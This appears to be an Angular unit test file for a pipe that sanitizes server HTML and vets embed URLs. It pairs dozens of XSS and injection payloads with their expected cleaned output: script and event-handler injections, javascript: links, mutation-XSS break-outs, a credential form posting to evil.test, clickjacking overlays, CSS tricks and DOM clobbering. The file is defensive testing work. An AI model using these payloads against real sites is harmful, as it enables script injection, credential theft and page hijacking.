import { TestBed } from '@angular/core/testing';
import { DomSanitizer, SafeValue } from '@angular/platform-browser';
import { environment } from '../../../environments/environment';
import { ENVIRONMENT } from '../../core/environment.token';
import { SafeDomPipe } from './safe-dom.pipe';

function setUp(apiBase = 'https://api.city.test/v1') {
  TestBed.configureTestingModule({
    providers: [SafeDomPipe, { provide: ENVIRONMENT, useValue: { ...environment, apiBase } }],
  });
  const pipe = TestBed.inject(SafeDomPipe);
  const unwrap = (value: SafeValue | string): string =>
    typeof value === 'string'
      ? value
      : String(
          (value as { changingThisBreaksApplicationSecurity: string }).changingThisBreaksApplicationSecurity,
        );
  return { pipe, unwrap, sanitizer: TestBed.inject(DomSanitizer) };
}

const FRAME =
  'allow="autoplay; encrypted-media; fullscreen; picture-in-picture" sandbox="allow-scripts allow-same-origin allow-presentation"';

/** Server HTML as an attacker would write it, and what is left of it. */
const HOSTILE_HTML: [string, string, string][] = [
  // scripts and handlers
  ['a script', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
  ['an image error handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png" alt="">'],
  [
    'a handler among formatting',
    '<div onclick="steal()" style="color: red">x</div>',
    '<div style="color: red">x</div>',
  ],
  [
    'handlers in odd spellings',
    '<img/src="x.png"/ONERROR=alert(1) onload  =  "x()">',
    '<img src="x.png" alt="">',
  ],
  ['a handler after a quoted ">"', '<b title="a>b" onmouseover="x()">b</b>', '<b title="a&gt;b">b</b>'],
  [
    'a details toggle handler',
    '<details open ontoggle="alert(1)">d</details>',
    '<details open="">d</details>',
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
  ['a javascript: link with a tab inside', '<a href="jav&#x09;ascript:alert(1)">go</a>', '<a>go</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">go</a>', '<a>go</a>'],
  ['a base element', '<base href="https://evil.test/"><a href="/x">x</a>', '<a href="/x">x</a>'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">x', 'x'],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">x', 'x'],
  [
    'a noscript break-out',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<p></p>',
  ],
  ['a template', '<template><img src="x" onerror="alert(1)"></template>x', 'x'],
  // SVG and MathML
  ['a script in SVG', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
  [
    'an SVG load handler',
    '<svg onload="alert(1)"><circle r="1"></circle></svg>',
    '<svg><circle r="1"></circle></svg>',
  ],
  [
    'an SVG link to script',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<svg><a><text>x</text></a></svg>',
  ],
  [
    'an SVG animation to script',
    '<svg><animate attributeName="href" values="javascript:alert(1)"></animate></svg>',
    '<svg></svg>',
  ],
  [
    'an SVG use of outside markup',
    '<svg><use href="data:image/svg+xml,<svg id=%22x%22></svg>#x"></use></svg>',
    '<svg></svg>',
  ],
  [
    'SVG foreign HTML',
    '<svg><foreignObject><iframe src="https://evil.test/"></iframe></foreignObject></svg>',
    '<svg></svg>',
  ],
  ['an SVG style sheet', '<svg><style>ion-tab-bar{display:none}</style></svg>', '<svg></svg>'],
  [
    'a MathML style break-out',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<math><mtext><table></table></mtext></math>',
  ],
  [
    'a MathML link to script',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
    '<math>x</math>',
  ],
  // forms
  [
    'a password form posting away',
    '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
    'Sign in',
  ],
  ['a button with a form action', '<button formaction="https://evil.test/">go</button>', 'go'],
  [
    'choices and a text box',
    '<select name="s"><option>a</option></select><textarea name="t">t</textarea>',
    'at',
  ],
  // restyling and layers
  ['a style sheet', '<style>ion-tab-bar{display:none}</style><p>x</p>', '<p>x</p>'],
  [
    'a transparent layer over the page',
    '<div style="position:fixed;inset:0;z-index:99999;background:transparent">x</div>',
    '<div>x</div>',
  ],
  [
    'placing among formatting',
    '<p style="color:#c00; position:absolute; top:0; font-weight:bold; transform:scale(9); display:none">x</p>',
    '<p style="color: #c00; font-weight: bold">x</p>',
  ],
  [
    'pictures fetched by a style',
    '<p style="background-color: red; border-image: url(https://evil.test/x.png) 30; width: 10px; background: url(https://evil.test/y.png)">x</p>',
    '<p style="background-color: red; width: 10px; max-width: 100%">x</p>',
  ],
  [
    'a property hidden in a comment',
    '<p style="color: red/*;*/;position/**/:fixed">x</p>',
    '<p style="color: red">x</p>',
  ],
  ['an escaped property', '<p style="po\\73ition: fixed; color: red">x</p>', '<p style="color: red">x</p>'],
  [
    'an unclosed string',
    '<p style="color: red; font-family: &quot;x&#10;; position: fixed">x</p>',
    '<p style="color: red">x</p>',
  ],
  ["the kit's page class", '<div class="ion-page">x</div>', '<div>x</div>'],
  ["the start veil's class", '<div class="wrapper-loading-app"></div>', '<div></div>'],
  ['an open dialog', '<dialog open>x</dialog>', 'x'],
  // windows and frames
  ['a link into the top window', '<a href="/zh/wbp/1" target="_top">x</a>', '<a href="/zh/wbp/1">x</a>'],
  [
    'a link taking the app to another site',
    '<a href="https://x.test/">x</a>',
    '<a href="https://x.test/" target="_blank" rel="noopener noreferrer">x</a>',
  ],
  [
    'a link into a named frame',
    '<a href="https://x.test/" target="player">x</a>',
    '<a href="https://x.test/" target="_blank" rel="noopener noreferrer">x</a>',
  ],
  // links that could take the app's window elsewhere
  [
    'an SVG link in the XLink way',
    '<svg><a xlink:href="https://evil.example/x"><text>x</text></a></svg>',
    '<svg><a href="https://evil.example/x" target="_blank" rel="noopener noreferrer"><text>x</text></a></svg>',
  ],
  [
    'an SVG link into the top window',
    '<svg><a href="https://evil.example/x" target="_top"><text>x</text></a></svg>',
    '<svg><a href="https://evil.example/x" target="_blank" rel="noopener noreferrer"><text>x</text></a></svg>',
  ],
  [
    "an image map's area",
    '<img src="/m.png" usemap="#m" alt="m"><map name="m"><area href="https://evil.example/x" target="_top" shape="rect" coords="0,0,9,9"></map>',
    '<img src="/m.png" alt="m"><map name="m"><area href="https://evil.example/x" target="_blank" shape="rect" coords="0,0,9,9" rel="noopener noreferrer"></map>',
  ],
  [
    'a link of another scheme',
    '<a href="xmpp:a@evil.example" target="_self">x</a>',
    '<a href="xmpp:a@evil.example" target="_blank" rel="noopener noreferrer">x</a>',
  ],
  // names that the browser makes window globals
  ["the runtime's global as an id", '<img src="/a.png" id="cordova">', '<img src="/a.png" alt="">'],
  [
    "the ad and push libraries' globals as a name and an id",
    '<img src="/a.png" name="googletag" alt=""><a id="OneSignal" href="/x">x</a>',
    '<img src="/a.png" alt=""><a href="/x">x</a>',
  ],
  [
    'a property the window has',
    '<p id="location">x</p><img src="/a.png" name="localStorage" alt="">',
    '<p>x</p><img src="/a.png" alt="">',
  ],
  ['an ad slot, by its own id', '<div id="div-ad-1"></div>', '<div id="div-ad-1"></div>'],
  // boxes reaching past their container
  [
    'a negative margin',
    '<div style="margin: -2000px -400px; color: red; margin-top: -5px">x</div>',
    '<div style="color: red">x</div>',
  ],
  [
    'an oversize block pulled over the page',
    '<div style="width: 3000px; height: 5000px; margin: -2000px -400px; background-color: #fff">x</div>',
    '<div style="background-color: #fff">x</div>',
  ],
  [
    'sizes worked out at display time',
    '<div style="width: calc(100% + 4000px); margin-left: calc(0px - 100px); height: var(--x); padding: 4px">x</div>',
    '<div style="padding: 4px">x</div>',
  ],
  [
    'a wide block, a big border and a tall line',
    '<p style="width: 900px; border: 2000px solid red; line-height: 200; font-size: 300em">x</p>',
    '<p style="width: 900px; max-width: 100%">x</p>',
  ],
  ['a frame of another host', '<iframe src="https://evil.test/"></iframe>', `<iframe ${FRAME}></iframe>`],
  ['a frame of markup', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', `<iframe ${FRAME}></iframe>`],
  ['a frame of script', '<iframe src="javascript:alert(1)"></iframe>', `<iframe ${FRAME}></iframe>`],
  [
    'a frame of a look-alike host',
    '<iframe src="https://www.youtube.com.evil.test/embed/a"></iframe>',
    `<iframe ${FRAME}></iframe>`,
  ],
  [
    "a player's own permissions",
    '<iframe src="https://www.youtube.com/embed/abc" allow="camera; microphone; geolocation" sandbox="allow-top-navigation allow-popups allow-forms"></iframe>',
    `<iframe src="https://www.youtube.com/embed/abc" allow="autoplay; encrypted-media; fullscreen; picture-in-picture" sandbox="allow-scripts allow-same-origin allow-presentation"></iframe>`,
  ],
];

describe('SafeDomPipe', () => {
  describe('html', () => {
    it.each(HOSTILE_HTML)('cleans %s', (_what, html, expected) => {
      const { pipe, unwrap } = setUp();
      expect(unwrap(pipe.transform(html, 'html'))).toBe(expected);
    });

    it.each([
      '<p dir="ltr"><b>Open</b> <i>daily</i><br><span data-id="3">9:00</span></p>',
      `<a href="${location.origin}/zh/map?x=1&amp;iframe">map</a>`,
      '<a href="tel:+85312345678">call</a>',
      '<table><tbody><tr><td>1</td></tr></tbody></table>',
      '<p style="text-align: center; margin: 0 auto; padding-left: 4px; border: 1px solid #ccc; font: italic 14px serif; text-decoration: underline">x</p>',
      '<img src="/media/a.png" style="width: 100%; max-width: 320px; height: auto; border-radius: 4px" alt="Harbour">',
      `<iframe src="https://www.youtube.com/embed/abc" allowfullscreen="" ${FRAME}></iframe>`,
    ])('keeps formatting, links and players: %s', (html) => {
      const { pipe, unwrap } = setUp();
      expect(unwrap(pipe.transform(html, 'html'))).toBe(html);
    });

    it.each([
      ['without a text, as decoration', '<p><img src="/a.png"></p>', '<p><img src="/a.png" alt=""></p>'],
      ['with its own text, as it is', '<img src="/a.png" alt="Pier">', '<img src="/a.png" alt="Pier">'],
    ])('reads a picture %s', (_what, html, expected) => {
      const { pipe, unwrap } = setUp();
      expect(unwrap(pipe.transform(html, 'html'))).toBe(expected);
    });

    it.each(['_blank', '_BLANK '])(
      'keeps a %s target and cuts the opened page off from the app',
      (target) => {
        const { pipe, unwrap } = setUp();
        expect(unwrap(pipe.transform(`<a href="https://x.test" target="${target}">x</a>`, 'html'))).toBe(
          '<a href="https://x.test" target="_blank" rel="noopener noreferrer">x</a>',
        );
      },
    );

    it('gives an empty text for no value', () => {
      const { pipe, unwrap } = setUp();
      expect(unwrap(pipe.transform(null, 'html'))).toBe('');
    });
  });

  describe('resourceUrl', () => {
    it.each([
      ['https://www.youtube.com/embed/abc', 'https://www.youtube.com/embed/abc'],
      ['https://player.vimeo.com/video/1?autoplay=1', 'https://player.vimeo.com/video/1?autoplay=1'],
      ['/media/city/video-1.mp4', '/media/city/video-1.mp4'],
      ['https://api.city.test/media/v.mp4', 'https://api.city.test/media/v.mp4'],
      ['http://www.youtube.com/embed/abc', 'about:blank'],
      ['https://evil.test/embed/abc', 'about:blank'],
      ['https://www.youtube.com.evil.test/embed/abc', 'about:blank'],
      ['javascript:alert(1)', 'about:blank'],
      ['data:text/html,<script>alert(1)</script>', 'about:blank'],
    ])('%s -> %s', (address, expected) => {
      const { pipe, unwrap } = setUp();
      vi.spyOn(console, 'warn').mockImplementation(() => undefined);
      expect(unwrap(pipe.transform(address, 'resourceUrl'))).toBe(expected);
    });
  });
});
